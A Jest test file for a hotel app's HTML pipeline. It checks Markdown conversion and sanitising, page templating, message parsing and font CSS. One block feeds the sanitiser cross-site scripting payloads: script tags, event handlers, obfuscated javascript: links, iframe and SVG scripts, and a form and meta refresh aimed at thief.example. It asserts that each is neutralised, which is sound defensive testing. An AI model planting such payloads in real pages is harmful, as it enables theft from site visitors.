/*
 * Follows a hotel's text from its source to a page and back. Samples go through `safeHtml`, which
 * converts Markdown and filters the result, then through `markdownPage`, which sets a body into
 * the frame. `readMessage` is tried with what such a page might send, and `generateAssetsFontCss`
 * with both kinds of font file.
 */
import { defaultHtml, markdownPage, readMessage } from './markdown-page';
import { safeHtml } from './safe-html';
import { generateAssetsFontCss } from './web-fonts';

it.each([
  ['# Terms', '<h1>Terms</h1>'],
  ['~~old~~ https://solvera.example/terms', '<del>old</del> <a href="https://solvera.example/terms">'],
  ['| a | b |\n|---|---|\n| 1 | 2 |', '<td>2</td>'],
  ['1 Bay Road\nTrieste', '1 Bay Road<br>Trieste'],
  ['<p>By <b>bus</b></p>\n\n    <p>or on foot</p>', '<p>By <b>bus</b></p>\n\n    <p>or on foot</p>'],
  ['<p class="chat_button"><a href="solvera://chat">Chat</a></p>', '<p class="chat_button"><a href="solvera://chat">'],
  ['<p style="text-align: center">x</p>', 'text-align:'],
  ['[Menu](javascript:steal())', '<a href>Menu</a>'],
])('%j becomes %j', (body, html) => expect(safeHtml(body).trim()).toContain(html));

it.each([
  '<script>steal()</script>',
  '<p onclick="steal()">Menu</p>',
  '<img src=x onerror=steal()>',
  '<a href="javascript:steal()">Menu</a>',
  '<a href=" jav&#x09;ascript:steal()">Menu</a>',
  '<iframe srcdoc="<script>steal()</script>"></iframe>',
  '<iframe src="javascript:steal()"></iframe>',
  '<svg><script>steal()</script></svg>',
  '<form action="https://thief.example"><input name="steal()"></form>',
  '<meta http-equiv="refresh" content="0;url=https://thief.example?steal()">',
])('lets no text do more than be read: %s', (body) => {
  // The paragraph in front makes `isHtml` true, so the body skips `marked` and meets the filter as
  // written. Alone, all but the `<p onclick` sample are converted first.
  for (const text of [body, `<p>Hello</p>${body}`]) expect(safeHtml(text)).not.toMatch(/steal\(\)(?!&)/);
});

it('shows nothing where there is no text', () => expect([safeHtml(), safeHtml('')]).toEqual(['', '']));

it('leaves a text whole that looks like a part of the page', () => {
  // In a replacement string `$&` and `$'` would be expanded; `markdownPage` replaces through a
  // function, whose result goes in literally and isn't searched again.
  const page = markdownPage("$script costs $& or $' or $pureCSS", 'p { color: red }');
  expect(page).toContain(">$script costs $& or $' or $pureCSS</div>");
  expect(page.match(/<script/g)).toHaveLength(1);
  expect(defaultHtml).toMatch(/\$title.*\$pureCSS.*\$body.*\$script/s);
});

// `1e999` is valid JSON but parses to Infinity, which `isHeight` turns down. A bare word isn't
// JSON, so the catch leads to undefined.
it.each([
  ['{"height":120}', { height: 120 }],
  ['{"height":1e999}', undefined],
  ['{"height":-1}', undefined],
  ['{"link":"https://solvera.example"}', { link: 'https://solvera.example', isChat: false }],
  ['navigation_logout', undefined],
])('reads the page’s message %s', (text, message) => expect(readMessage(text)).toEqual(message));

it.each([
  [undefined, 'GillSans-Medium.ttf', 'truetype'],
  ['otf', 'GillSans-Medium.otf', 'opentype'],
])('finds a font with the extension %s', (extension, file, format) => {
  expect(generateAssetsFontCss('GillSans-Medium', extension)).toMatch(new RegExp(`${file}'\\) format\\('${format}'`));
});
